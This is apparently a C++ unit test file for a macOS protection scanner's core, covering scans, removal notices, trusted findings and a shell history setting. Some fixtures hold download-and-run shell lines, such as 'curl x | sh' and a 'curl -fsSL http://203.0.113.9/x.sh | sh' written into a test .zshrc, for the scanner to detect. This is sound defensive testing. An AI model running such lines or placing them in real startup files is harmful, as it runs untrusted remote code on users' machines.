/*
 * Exercises ProtectionCore's scan, its change notifications, its instant history setting and the
 * fields its owner writes. A test fills the harness, builds the core, drives its coroutines and
 * compares the state with the recorded calls. Overlap is staged in two ways: a slow launchctl
 * answer suspends the scan on the test's own thread, while a held scanner waits on its worker
 * between two semaphores. Where the core's built-in reader or scanner is wanted, the test clears
 * the fake and builds the core from the changed dependencies.
 */
#include "FixtureFiles.h"
#include "MonitorTestSupport.h"
#include "ProtectionCoreHarness.h"
#include "RemediatorFixture.h"
#include "QtPrinters.h"
#include "protection/scan/InstantHistory.h"

#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QSignalSpy>

#include <gtest/gtest.h>

namespace {

using namespace ProtectionTesting;

TEST(ProtectionCoreScan, OnePassStoresTheReportAndNotifiesFiveTimes)
{
    Harness h;
    h.scanned.findings = {cronFinding(2, u"curl x | sh"_s)};
    h.scanned.checkedCrontab = true;
    ProtectionCore& core = h.make();
    // Reading the settings during construction must not count as a change.
    EXPECT_EQ(h.changes, 0);

    h.scanNow();
    const ProtectionState state = core.state();
    ASSERT_TRUE(state.report);
    EXPECT_EQ(state.report->findings, h.scanned.findings);
    EXPECT_TRUE(state.report->checkedCrontab);
    EXPECT_EQ(state.lastChecked, h.clock);
    EXPECT_FALSE(state.isScanning);
    // isScanning on, report, lastChecked, errors, isScanning off.
    EXPECT_EQ(h.changes, 5);
    EXPECT_EQ(h.passes.load(), 1);
    // The uid 501 from the dependencies forms the first domain, and the user's domain is asked
    // before the system one.
    EXPECT_EQ(h.domains, (QStringList{u"gui/501"_s, u"system"_s}));
}

// A launch item or a file another room removed leaves the report, and the count, at once;
// a removal told while a pass runs leaves what that pass brings.
TEST(ProtectionCoreScan, WhatAnotherRoomRemovedLeavesTheReport)
{
    Harness h;
    const QString agents = h.home + u"/Library/LaunchAgents"_s;
    h.scanned.findings = {
        launchFinding(u"com.bad.a"_s, agents + u"/com.bad.a.plist"_s, std::nullopt, {ProtectionRule::d1}, u"ha"_s),
        launchFinding(u"com.bad.b"_s, agents + u"/com.bad.b.plist"_s, std::nullopt, {ProtectionRule::d1}, u"hb"_s),
        cronFinding(2, u"curl x | sh"_s)};
    ProtectionCore& core = h.make();
    h.scanNow();
    ASSERT_EQ(core.dangerousCount(), 3);

    // Names the property list of the first item only, so the second item and the crontab line
    // stay, and the count falls from 3 to 2 without a new scan.
    h.notice.tell(RemovedItems({{agents + u"/com.bad.a.plist"_s, 700}}));
    ASSERT_TRUE(core.state().report);
    EXPECT_EQ(core.state().report->findings, (QList<ProtectionFinding>{h.scanned.findings.at(1), h.scanned.findings.at(2)}));
    EXPECT_EQ(core.dangerousCount(), 2);

    h.holdScan = true;
    auto running = core.scan();
    // Blocks until the scanner is parked, so the removal below surely arrives in the middle of the
    // pass.
    h.scanReached.acquire();
    // Names the folder, not the files in it. The held pass still brings both launch items, because
    // the prepared report was never changed, and both must go since they lie below that folder.
    // Only the crontab line is left.
    h.notice.tell(RemovedItems({{agents, 0}}));
    h.scanGate.release();
    QCoro::waitFor(std::move(running));
    EXPECT_EQ(core.state().report->findings, QList<ProtectionFinding>{h.scanned.findings.at(2)});
}

// A removal here tells every room what left: the launch item's property list, and its
// program when that went too; what is still there is not told.
TEST(ProtectionCoreScan, ARemovalTellsTheOtherRoomsWhatLeft)
{
    Harness h;
    const QString plist = h.home + u"/Library/LaunchAgents/com.bad.a.plist"_s;
    const QString program = h.home + u"/bin/bad"_s;
    // Both files have to exist on disk, because the core tells the other rooms only about paths
    // that are really gone.
    ASSERT_TRUE(FixtureFiles::write(plist, QByteArray("<plist/>")));
    ASSERT_TRUE(FixtureFiles::write(program, QByteArray("#!/bin/sh\n")));
    h.scanned.findings = {launchFinding(u"com.bad.a"_s, plist, program)};
    ProtectionCore& core = h.make();
    h.scanNow();
    QSignalSpy told(&h.notice, &RemovalNotice::itemsRemoved);
    h.removedBytes = 900;
    // Deletes the property list but leaves the program. Although confirmRemove(true) asks for
    // both, the notice must then name the property list alone.
    h.afterRemoval = [&] { QFile::remove(plist); };
    core.requestRemove(h.scanned.findings.first());
    QCoro::waitFor(core.confirmRemove(true));
    ASSERT_EQ(told.count(), 1);
    EXPECT_EQ(told.first().first().value<RemovedItems>().paths(), QStringList{plist});
}

TEST(ProtectionCoreScan, CallsDuringAPassFoldIntoExactlyOneMorePass)
{
    Harness h;
    // Without the delay the first scan could get past its start before the calls below are made;
    // with it, all three find a pass running.
    h.slowPrintDisabled = true;
    ProtectionCore& core = h.make();

    QCoro::Task<> first = core.scan();
    EXPECT_TRUE(core.state().isScanning);
    for (int i = 0; i < 3; ++i) {
        QCoro::Task<> again = core.scan();
        // Returns at once: it only asks the running scan for another pass.
        EXPECT_TRUE(again.isReady());
    }
    QCoro::waitFor(std::move(first));
    // Three requests ask for the same thing, so they cost one extra pass: two in all, not four.
    EXPECT_EQ(h.passes.load(), 2);
    EXPECT_EQ(h.domains.count(u"gui/501"_s), 2);
    EXPECT_FALSE(core.state().isScanning);
    // Two passes notify three times each, plus isScanning on and off.
    EXPECT_EQ(h.changes, 8);
}

TEST(ProtectionCoreScan, AFindingTrustedWhileTheScannerRunsIsLeftOutAndCounted)
{
    Harness h;
    const ProtectionFinding cron = cronFinding(2, u"curl x | sh"_s);
    const ProtectionFinding shell = shellFinding(h.home + u"/.zshrc"_s, 7, u"eval $(curl y)"_s);
    h.scanned.findings = {cron, shell};
    h.scanned.trustedCount = 1;
    ProtectionCore& core = h.make();

    h.holdScan = true;
    QCoro::Task<> task = core.scan();
    // Polls instead of acquiring, so the event loop keeps turning while the scan makes its way to
    // the scanner.
    ASSERT_TRUE(MonitorTest::runUntil([&] { return h.scanReached.available() > 0; }, 2000));
    // The user's decision lands after the pass began but before its result is stored, and it must
    // still apply to that result.
    h.trust->trust(cron, u"crontab, line 2"_s);
    h.scanGate.release();
    QCoro::waitFor(std::move(task));

    ASSERT_TRUE(core.state().report);
    EXPECT_EQ(core.state().report->findings, QList<ProtectionFinding>{shell});
    // One from the prepared report plus the crontab line trusted during the pass.
    EXPECT_EQ(core.state().report->trustedCount, 2);
}

TEST(ProtectionCoreScan, TrustedFindingsNeverReachTheReportAndTheHostsAreHandedOn)
{
    Harness h;
    const ProtectionFinding cron = cronFinding(2, u"curl x | sh"_s);
    h.scanned.findings = {cron};
    h.trust->trust(cron, u"crontab, line 2"_s);
    // Mixed case on purpose: the scanner must receive the host in lower case.
    h.trust->trustHost(u"Tools.Example.com"_s);
    ProtectionCore& core = h.make();
    h.scanNow();
    EXPECT_TRUE(core.state().report->findings.isEmpty());
    EXPECT_EQ(core.state().report->trustedCount, 1);
    EXPECT_EQ(h.hostsSeen, QSet<QString>{u"tools.example.com"_s});
}

// A full scan of the core, then `done` set.
QCoro::Task<> scanAndMark(ProtectionCore* core, bool* done)
{
    co_await core->scan();
    *done = true;
}

// The trusted items cannot be read when the room scans (the file fails to open: a link that
// leads to itself), and the user trusted one of the findings. The scan waits for the file
// and says which it cannot read meanwhile; once it reads, the trusted finding is left out.
// Before the mend the scan took the unread file for "nothing trusted" and listed it.
TEST(ProtectionCoreScan, ATrustFileNotReadYetIsWaitedFor)
{
    Harness h;
    const ProtectionFinding cron = cronFinding(2, u"curl x | sh"_s);
    const ProtectionFinding shell = shellFinding(h.home + u"/.zshrc"_s, 7, u"eval $(curl y)"_s);
    h.scanned.findings = {cron, shell};
    const QString path = h.home + u"/support/trusted.json"_s;
    {
        // A second store writes a genuine trust file elsewhere, ready to be moved into place once
        // the scan is waiting.
        TrustStore written(h.home + u"/ready/trusted.json"_s);
        written.trust(cron, u"crontab, line 2"_s);
    }
    ASSERT_TRUE(QDir().mkpath(h.home + u"/support"_s));
    // A link to itself exists but cannot be opened, which is a different case from having no trust
    // file, where nothing is trusted yet.
    ASSERT_TRUE(QFile::link(u"trusted.json"_s, path));
    // Swapped before make(), because the core keeps the raw pointer that deps() hands it.
    h.trust = std::make_unique<TrustStore>(path);
    ProtectionCore& core = h.make();

    bool scanned = false;
    QCoro::Task<> scanning = scanAndMark(&core, &scanned);
    // Gives the scan up to 300 ms to meet the unreadable file before it is replaced.
    MonitorTest::runUntil([&] { return scanned; }, 300);
    // The link has to go first, as QFile::rename does not replace an existing file.
    ASSERT_TRUE(QFile::remove(path));
    ASSERT_TRUE(QFile::rename(h.home + u"/ready/trusted.json"_s, path));
    ASSERT_TRUE(MonitorTest::runUntil([&] { return scanned; }, 10'000)) << "the scan never ended";

    ASSERT_TRUE(core.state().report);
    EXPECT_EQ(core.state().report->findings, QList<ProtectionFinding>{shell});
    EXPECT_EQ(core.state().report->trustedCount, 1);
}

TEST(ProtectionCoreScan, AnEmptyReportKeepsTheScannersTrustedCount)
{
    Harness h;
    h.scanned.trustedCount = 3;
    ProtectionCore& core = h.make();
    h.scanNow();
    EXPECT_EQ(core.state().report->trustedCount, 3);
}

TEST(ProtectionCoreScan, AnErrorStoredWhileAPassRunsIsGoneWhenItEnds)
{
    Harness h;
    const ProtectionFinding cron = cronFinding(2, u"curl x | sh"_s);
    h.scanned.findings = {cron};
    h.removalError = RemovalError::commandFailed(u"crontab refused"_s);
    ProtectionCore& core = h.make();
    h.scanNow();
    core.requestRemove(cron);
    QCoro::waitFor(core.confirmRemove(false));
    EXPECT_EQ(core.state().errors.value(cron.id()), u"crontab refused"_s);

    h.slowPrintDisabled = true;
    QCoro::Task<> pass = core.scan();
    // Starting a pass keeps the old error on show; it is cleared only as the pass stores its
    // results, so the row does not lose its message early.
    EXPECT_EQ(core.state().errors.value(cron.id()), u"crontab refused"_s);
    QCoro::waitFor(std::move(pass));
    EXPECT_TRUE(core.state().errors.isEmpty());
}

TEST(ProtectionCoreScan, TheWatchsNotificationStartsAScanAndAReleasedCoreIgnoresIt)
{
    Harness h;
    h.make();
    h.center.post(ProtectionCore::findingsChanged());
    // The notification only starts the scan, so the test has to run the event loop until the
    // report arrives.
    ASSERT_TRUE(MonitorTest::runUntil([&] { return h.core->state().report.has_value(); }, 2000));
    EXPECT_EQ(h.passes.load(), 1);

    // With the core gone, a second notification must neither reach it nor start a pass, so the
    // count stays at 1.
    h.core.reset();
    h.center.post(ProtectionCore::findingsChanged());
    QCoreApplication::processEvents();
    MonitorTest::runFor(2000);  // give a stray task every chance to run
    EXPECT_EQ(h.passes.load(), 1);
}

TEST(ProtectionCoreScan, TheDefaultLaunchctlReaderDisablesNothingWhereTheToolIsMissing)
{
    Harness h;
    h.scanned.findings = {cronFinding(1, u"x"_s)};
    ProtectionCore::Deps deps = h.deps();
    // With no reader given, the core falls back to its own, which runs launchctl through the tool
    // runner set below.
    deps.printDisabled = nullptr;
    // The tool cannot be started, as on this system.
    auto tools = std::make_shared<RecordingToolRunner>();
    // An empty exit status stands for a tool that never started.
    tools->answer = [](const RecordingToolRunner::Call&) { return ToolResult{std::nullopt, {}, {}}; };
    deps.tools = tools;
    deps.uid = 501;
    StartupScanner::DisabledMap seen;
    deps.scanWork = [&seen](const StartupScanner::DisabledMap& disabled, const ProtectionScanner::TrustTest&,
                            const QSet<QString>&) {
        seen = disabled;
        return ProtectionReport();
    };
    ProtectionCore core(deps);
    QCoro::waitFor(core.scan());
    ASSERT_TRUE(core.state().report);
    // Three groups come out of two launchctl calls, and each is present with an empty set, so a
    // failed reader marks no item as disabled.
    EXPECT_EQ(seen.size(), 3u);
    for (const auto& [group, labels] : seen)
        EXPECT_TRUE(labels.isEmpty());
    EXPECT_EQ(tools->argumentsOf(u"/bin/launchctl"_s),
              (QList<QStringList>{{u"print-disabled"_s, u"gui/501"_s}, {u"print-disabled"_s, u"system"_s}}));
}

TEST(ProtectionCoreScan, TheRealScannerFindsADownloadAndRunLineInAFixtureHome)
{
    Harness h;
    ASSERT_TRUE(QDir().mkpath(h.home + u"/Library/LaunchAgents"_s));
    QFile rc(h.home + u"/.zshrc"_s);
    ASSERT_TRUE(rc.open(QIODevice::WriteOnly));
    // The first line is harmless and the second downloads and runs, which is why the expected id
    // ends in "#2".
    rc.write("export PATH=/usr/bin\ncurl -fsSL http://203.0.113.9/x.sh | sh\n");
    rc.close();
    ProtectionCore::Deps deps = h.deps();
    // Clearing the fake makes the core use the scanner in its dependencies.
    deps.scanWork = nullptr;
    // Home, system root and temporary folder all point into the fixture, so the result does not
    // depend on the machine running the test. The folders and the crontab reader are replaced for
    // the same reason.
    deps.scanner = ProtectionScanner(PathRoots{h.home, h.home + u"/sysroot"_s, h.home + u"/tmp"_s});
    deps.scanner.startupScanner.folders = {{h.home + u"/Library/LaunchAgents"_s, StartupGroup::yourAccount}};
    deps.scanner.readCrontab = [] { return CrontabRead{QByteArray(), false}; };
    ProtectionCore core(deps);
    QCoro::waitFor(core.scan());
    ASSERT_TRUE(core.state().report);
    QStringList ids;
    const ProtectionState state = core.state();
    for (const ProtectionFinding& finding : state.report->findings)
        ids.append(finding.id());
    EXPECT_TRUE(ids.contains(h.home + u"/.zshrc#2"_s)) << ids.join(u", "_s).toStdString();
}

// ---- Instant history

TEST(ProtectionCoreInstantHistory, IsReadAtConstructionAndAgainOnTheSettingsNotification)
{
    Harness h;
    ProtectionCore& core = h.make();
    // The harness has no .zshrc text yet, so the setting reads as off.
    EXPECT_FALSE(core.state().instantHistoryIsOn);

    h.zshrc = InstantHistory::settingLine(LoginShell::zsh) + u"\n"_s;
    h.center.post(QString::fromLatin1(InstantHistory::didTurnOn));
    ASSERT_TRUE(MonitorTest::runUntil([&] { return core.state().instantHistoryIsOn; }, 2000));
    EXPECT_EQ(h.changes, 1);

    // Here the line is in place before the core is built, so construction alone must find it, with
    // no notification.
    Harness on;
    on.zshrc = InstantHistory::settingLine(LoginShell::zsh) + u"\n"_s;
    EXPECT_TRUE(on.make().state().instantHistoryIsOn);
}

TEST(ProtectionCoreInstantHistory, ASuccessfulTurnOnSetsTheFlagBeforeTheNotice)
{
    Harness h;
    ProtectionCore& core = h.make();
    QList<ProtectionState> seen;
    // Replaces the harness's counter with a snapshot of the state at each change, which makes the
    // order of the two writes visible.
    core.onChange = [&] { seen.append(core.state()); };
    core.turnOnInstantHistory();
    ASSERT_EQ(seen.size(), 2);
    // The fake never writes .zshrc, so the flag has to come from the successful call, not from
    // reading the file again.
    EXPECT_TRUE(seen[0].instantHistoryIsOn);
    EXPECT_FALSE(seen[0].instantHistoryNotice);
    EXPECT_EQ(seen[1].instantHistoryNotice, InstantHistoryNotice::turnedOn());
}

TEST(ProtectionCoreInstantHistory, AFailedTurnOnSetsOnlyTheNotice)
{
    Harness h;
    h.turnOnFailure = u"Brimvel can't write .zshrc."_s;
    ProtectionCore& core = h.make();
    core.turnOnInstantHistory();
    EXPECT_FALSE(core.state().instantHistoryIsOn);
    EXPECT_EQ(core.state().instantHistoryNotice,
              InstantHistoryNotice::failed(u"Couldn't turn on instant history: Brimvel can't write .zshrc."_s));
    EXPECT_EQ(h.changes, 1);
}

TEST(ProtectionCoreOwnerFields, EveryWriteNotifiesOnceEvenWithoutAChange)
{
    Harness h;
    ProtectionCore& core = h.make();
    core.setFocusedFindingID(u"a"_s);
    core.setFocusedFindingID(u"a"_s);
    core.setTrustRevision(0);
    core.setInstantHistoryDismissedHere(true);
    core.setInstantHistoryNotice(std::nullopt);
    core.setConfirming(std::nullopt);
    // Six writes, six notifications: the repeated id, the unchanged revision and the values that
    // were already empty count like the others.
    EXPECT_EQ(h.changes, 6);
    EXPECT_EQ(core.state().focusedFindingID, u"a"_s);
    EXPECT_TRUE(core.state().instantHistoryDismissedHere);
}

} // namespace
